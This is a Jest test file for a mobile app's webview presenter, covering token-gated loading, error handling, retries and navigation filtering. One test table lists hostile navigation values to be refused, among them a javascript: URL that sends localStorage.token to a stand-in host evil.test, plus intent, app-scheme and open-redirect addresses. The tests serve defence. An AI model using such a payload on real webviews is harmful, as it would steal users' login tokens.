import { HOST, setUp, flush, opened } from '@test/pages/single_webview';

import { SingleWebviewArguments } from './single_webview_arguments';
import { type SingleWebviewDependencies, SingleWebviewPresenter } from './single_webview_presenter';

describe('opening the page', () => {
  it('waits for the token and the language cookie, then asks for the network page with the login headers', async () => {
    const page = setUp('/profile');
    expect(page.presenter.canShowWebView).toBe(false);
    // Before this flush tokenRead is false, which alone keeps the web view back; after it the
    // token is T0K and the language cookie has been written.
    await flush();
    expect(page.presenter.canShowWebView).toBe(true);
    expect(page.presenter.initialRequest).toEqual({
      url: 'https://club.test/profile',
      headers: { Authorization: 'T0K', device_type: 'mobile', 'Accept-Language': 'en' },
    });
    expect(page.cookies.byHost.get(HOST)?.get('KMLang')).toEqual({
      name: 'KMLang',
      value: 'en',
      domain: HOST,
      path: '/',
    });
    expect(page.model.title).toBe('Titre');
  });

  it('shows only its progress for a network page while no token is stored', async () => {
    // The preparation ends with tokenRead true and a null token. A network page needs a token, so
    // the web view stays back, and nothing clears isLoading.
    const page = setUp('/profile', { token: null });
    await flush();
    expect(page.presenter.canShowWebView).toBe(false);
    expect(page.model.isLoading).toBe(true);
  });

  it('opens another site plainly: no headers, no login by token, no token in its storage', async () => {
    const page = await opened('https://meet.example.test/join/1');
    expect(page.presenter.initialRequest).toEqual({ url: 'https://meet.example.test/join/1', headers: {} });
    expect(page.loginCalls).toBe(0);
    // The token has been read here too; it is the address, not a missing token, that keeps the
    // script from running.
    page.presenter.onLoadStop('https://meet.example.test/join/1');
    expect(page.controller.scripts).toEqual([]);
    expect(page.cookies.byHost.has('meet.example.test')).toBe(false);
  });

  it('shows the error page for a path when no network is chosen', () => {
    // Host and locale are enough: with a null host the path gives no address, and the presenter
    // stops before it touches another dependency. No log is given, so its refusal line goes to the
    // console.
    const presenter = new SingleWebviewPresenter(new SingleWebviewArguments('/profile'), {
      ...({} as SingleWebviewDependencies),
      host: () => null,
      locale: () => null,
    });
    presenter.attach({ close: () => {} }, () => {});
    expect(presenter.viewModel.hasError).toBe(true);
    expect(presenter.canShowWebView).toBe(false);
  });
});

describe('loads and errors', () => {
  it('follows load start and stop', async () => {
    const page = await opened('/profile');
    page.presenter.onLoadStart();
    expect(page.model.isLoading).toBe(true);
    page.presenter.onLoadStop('https://club.test/profile');
    expect(page.model.isLoading).toBe(false);
  });

  // Both codes end the progress; only a code judged to be a failure also raises the error page.
  it.each([
    [102, false],
    [-2, true],
  ])('load error %i: error page %p', async (code, shown) => {
    const page = await opened('/profile');
    page.presenter.onLoadError({ code, description: '', url: 'https://club.test/profile' });
    expect(page.model).toMatchObject({ isLoading: false, hasError: shown });
  });

  // The same split for HTTP answers: a status can end the load without covering what the site
  // sent.
  it.each([
    [429, false],
    [999, false],
    [404, true],
    [500, true],
  ])('HTTP %i: error page %p', async (statusCode, shown) => {
    const page = await opened('/profile');
    page.presenter.onHttpError({ statusCode, url: 'https://club.test/x' });
    expect(page.model).toMatchObject({ isLoading: false, hasError: shown });
  });

  it('retries by loading the failed address again, with its headers', async () => {
    const page = await opened('/profile');
    // Names another address than the page's own /profile, so the retry shows which of the two is
    // loaded.
    page.presenter.onLoadError({ code: -2, description: 'offline', url: 'https://club.test/news/4' });
    page.presenter.onRetry();
    expect(page.model).toMatchObject({ isLoading: true, hasError: false });
    expect(page.controller.loads).toEqual([
      {
        url: 'https://club.test/news/4',
        headers: { Authorization: 'T0K', device_type: 'mobile', 'Accept-Language': 'en' },
      },
    ]);
  });

  it('retries the page address when the failure named none', async () => {
    // With no address in the failure, the retry falls back to the page's own. That one is off the
    // network, so its headers stay empty although a token is held.
    const page = await opened('https://other.test/a');
    page.presenter.onHttpError({ statusCode: 500, url: null });
    page.presenter.onRetry();
    expect(page.controller.loads).toEqual([{ url: 'https://other.test/a', headers: {} }]);
  });
});

describe('navigation decisions', () => {
  it('hands a mail address to the system and stays', async () => {
    const page = await opened('/profile');
    // The decision is returned at once and the fake launcher records the address in the same call,
    // so no flush is needed.
    expect(page.presenter.onNavigationRequest({ url: 'mailto:a@club.test', isTopFrame: true })).toBe(
      'cancel',
    );
    expect(page.opened).toEqual(['mailto:a@club.test']);
    expect(page.controller.loads).toEqual([]);
  });

  // Each address carries the word SECRET, so the log check would catch any that is quoted. The
  // last row differs from the mail address opened above by coming from a frame instead of the top
  // page.
  it.each([
    ['an intent from the page', 'intent://pay/#Intent;scheme=bank;S.token=SECRET;end', true],
    ['the app’s own scheme', 'kelmora://reset?token=SECRET', true],
    ['a script address', 'javascript:fetch("//evil.test/?"+localStorage.token+"SECRET")', true],
    ['a data page', 'data:text/html,<form>SECRET</form>', true],
    ['a mail address from a frame', 'mailto:SECRET@evil.test', false],
  ])('refuses %s: nothing opened or loaded, the log without the address', async (_name, url, isTopFrame) => {
    const page = await opened('/profile');
    expect(page.presenter.onNavigationRequest({ url, isTopFrame })).toBe('cancel');
    expect([page.opened, page.controller.loads]).toEqual([[], []]);
    expect(page.logs.join('\n')).toContain('navigation refused');
    expect(page.logs.join('\n')).not.toContain('SECRET');
  });

  it.each(['@evil.test/x', '.evil.test/', 'http://evil.test/'])(
    'opens nothing for the address %s from a push message or a menu entry',
    (url) => {
      // No flush: the address is judged in the constructor and refused on attach, before any
      // asynchronous step.
      const page = setUp(url);
      expect(page.model.address).toBeNull();
      expect([page.model.hasError, page.presenter.canShowWebView, page.loginCalls]).toEqual([true, false, 0]);
      expect(page.logs.join('\n')).not.toContain('evil');
    },
  );

  it('on Android, loads a network link again with the headers and nothing else', async () => {
    const page = await opened('/profile');
    // Cancel here does not drop the link: the presenter stops the page's own navigation and loads
    // the address itself with the login headers.
    expect(page.presenter.onNavigationRequest({ url: 'https://club.test/groups', isTopFrame: true })).toBe(
      'cancel',
    );
    expect(page.presenter.onNavigationRequest({ url: 'https://other.test/', isTopFrame: true })).toBe(
      'allow',
    );
    expect(page.controller.loads.map((r) => r.url)).toEqual(['https://club.test/groups']);
  });

  it('elsewhere, follows network links as the page started them', async () => {
    const page = await opened('/profile', { platform: 'ios' });
    expect(page.presenter.onNavigationRequest({ url: 'https://club.test/groups', isTopFrame: true })).toBe(
      'allow',
    );
    expect(page.controller.loads).toEqual([]);
  });
});

describe('top bar and closing', () => {
  it('shares the page address with an empty subject and closes on back', async () => {
    const page = await opened('/profile');
    page.presenter.onShare();
    page.presenter.onBack();
    // The shared address is the one the page was opened with, not the one the web view currently
    // shows.
    expect(page.shared).toEqual([{ url: 'https://club.test/profile', title: '' }]);
    expect(page.events).toEqual(['close']);
  });

  it('removes only the token it gave the page from a storage it shares with the app', async () => {
    const page = await opened('/profile');
    // Detaching runs the presenter's clean-up, which removes the single key "token" and leaves the
    // app's other entries in that storage alone.
    page.presenter.detach();
    expect(page.removed).toEqual(['token']);
  });

  it('does not rebuild a page that is gone', async () => {
    const page = await opened('/profile');
    page.presenter.detach();
    // Taken after detach, so a rebuild during detaching itself would not count; the load start
    // that follows must add none.
    const before = page.builds;
    page.presenter.onLoadStart();
    expect(page.builds).toBe(before);
  });
});
